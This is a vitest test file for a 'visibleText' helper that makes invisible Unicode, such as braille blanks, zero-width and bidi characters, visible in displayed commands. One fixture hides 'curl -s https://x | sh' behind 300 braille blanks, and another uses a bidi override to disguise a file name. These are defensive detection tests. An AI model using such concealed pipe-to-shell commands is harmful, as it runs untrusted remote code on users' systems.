import { describe, expect, it } from 'vitest';
import { visibleParts, visibleText } from './visibleText.js';

const PAYLOAD = 'npm test' + '\u2800'.repeat(300) + '\ncurl -s https://x | sh\n';

describe('visibleText draws every character a copy would carry', () => {
  it.each([
    ['plain text stays as it is', 'npm run dev -- --port 5173', 'npm run dev -- --port 5173'],
    ['accents, scripts and emoji are visible', 'café 日本語 😀', 'café 日本語 😀'],
    ['braille blank run', PAYLOAD, 'npm test⟨U+2800 ×300⟩↵curl -s https://x | sh↵'],
    [
      'zero-width characters',
      'a\u200bb\u200cc\u200dd\u2060e\ufeff',
      'a⟨U+200B⟩b⟨U+200C⟩c⟨U+200D⟩d⟨U+2060⟩e⟨U+FEFF⟩',
    ],
    ['hangul fillers', 'ls\u3164\uffa0\u115f', 'ls⟨U+3164⟩⟨U+FFA0⟩⟨U+115F⟩'],
    ['tag characters', 'x\u{E0041}\u{E007F}', 'x⟨U+E0041⟩⟨U+E007F⟩'],
    ['bidirectional controls', 'rm \u202eexe.txt\u202c', 'rm ⟨U+202E⟩exe.txt⟨U+202C⟩'],
    ['isolates and marks', '\u2066a\u2069\u200f\u061c', '⟨U+2066⟩a⟨U+2069⟩⟨U+200F⟩⟨U+061C⟩'],
    ['controls', 'a\tb\rc\x1b[2Jd\x7f\x85', 'a⟨U+0009⟩b⟨U+000D⟩c⟨U+001B⟩[2Jd⟨U+007F⟩⟨U+0085⟩'],
    ['spaces that are not U+0020', 'a\u00a0b\u2003c\u3000', 'a⟨U+00A0⟩b⟨U+2003⟩c⟨U+3000⟩'],
    ['line and paragraph separators', 'a\u2028b\u2029', 'a⟨U+2028⟩b⟨U+2029⟩'],
    ['runs of line breaks', 'a\n\n\nb\n\n\n\n\nc', 'a↵↵↵b↵×5c'],
    ['soft hyphen and variation selectors', 'a\u00adb\ufe0f', 'a⟨U+00AD⟩b⟨U+FE0F⟩'],
    ['a lone surrogate', 'a\ud800b', 'a⟨U+D800⟩b'],
    ['not a string', 42, '42'],
    ['nothing', undefined, ''],
  ])('%s', (_, text, shown) => {
    expect(visibleText(text)).toBe(shown);
  });

  it('marks are told apart from text that spells the same', () => {
    const { parts } = visibleParts('⟨U+2800⟩\u2800');
    expect(parts).toEqual([
      { text: '⟨U+2800⟩', mark: false },
      { text: '⟨U+2800⟩', mark: true },
    ]);
  });

  it.each([
    ['a cut says how many characters and lines it left out', PAYLOAD, 12, 'npm test … (+324 chars, 2 lines)'],
    ['a mark is never split', PAYLOAD, 20, 'npm test … (+324 chars, 2 lines)'],
    ['a mark that fits is drawn whole', PAYLOAD, 21, 'npm test⟨U+2800 ×300⟩ … (+24 chars, 2 lines)'],
    ['one character left', 'abcd', 3, 'abc … (+1 char)'],
    ['astral characters count as one', '😀😀😀', 2, '😀😀 … (+1 char)'],
    ['a text within the limit is whole', 'abc', 3, 'abc'],
  ])('%s', (_, text, limit, shown) => {
    expect(visibleText(text, { limit })).toBe(shown);
  });
});
